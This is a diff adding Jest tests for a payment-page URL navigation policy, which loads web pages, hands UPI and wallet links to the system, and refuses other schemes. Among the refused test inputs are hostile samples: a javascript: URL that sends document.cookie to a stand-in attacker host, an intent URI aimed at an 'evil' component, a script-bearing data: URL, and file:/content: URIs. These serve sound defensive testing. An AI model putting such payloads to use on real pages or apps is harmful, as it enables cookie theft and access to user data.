@@ -1,4 +1,4 @@
-import { openableAddress } from './address_policy';
+import { openableAddress, paymentPageNavigation } from './address_policy';
 
 describe('openableAddress', () => {
   it.each<[string, string, boolean, string | undefined]>([
@@ -25,5 +25,36 @@ describe('openableAddress', () => {
     ['only blanks', '   ', true, undefined],
   ])('%s', (_, url, mailto, expected) => {
     expect(openableAddress(url, { mailto })).toBe(expected);
+  });
+});
+
+describe('paymentPageNavigation, inside the payment page', () => {
+  const load = { kind: 'load' };
+  const refuse = { kind: 'refuse' };
+  const system = (address: string) => ({ kind: 'system', address });
+  it.each<[string, string, unknown]>([
+    ['https', 'https://pay.gateway.test/p/1', load],
+    ['http', 'http://10.0.2.2:8080/gateway/pay?order_id=1', load],
+    ["a frame's empty start", 'about:blank', load],
+    ['upi:', 'upi://pay?pa=shop@bank&am=500', system('upi://pay?pa=shop@bank&am=500')],
+    ['a wallet scheme', 'phonepe://pay?pa=shop@bank', system('phonepe://pay?pa=shop@bank')],
+    ['Google Pay', 'tez://upi/pay?pa=shop@bank', system('tez://upi/pay?pa=shop@bank')],
+    ['Paytm', 'paytmmp://pay?pa=shop@bank', system('paytmmp://pay?pa=shop@bank')],
+    [
+      'intent: naming upi',
+      'intent://pay?pa=shop@bank#Intent;scheme=upi;package=com.phonepe.app;end',
+      system('upi://pay?pa=shop@bank'),
+    ],
+    ['intent: naming another scheme', 'intent://x#Intent;scheme=file;end', refuse],
+    ['intent: naming a component', 'intent:#Intent;component=com.evil/.Steal;end', refuse],
+    ['javascript:', 'javascript:fetch("//evil.test?"+document.cookie)', refuse],
+    ['data:', 'data:text/html;base64,PHNjcmlwdD4=', refuse],
+    ['file:', 'file:///sdcard/Download/x.html', refuse],
+    ['content:', 'content://com.android.contacts/contacts', refuse],
+    ['tel:', 'tel:+919876543210', refuse],
+    ['market:', 'market://details?id=com.evil', refuse],
+    ['blank', ' ', refuse],
+  ])('%s', (_, url, expected) => {
+    expect(paymentPageNavigation(url)).toEqual(expected);
   });
 });
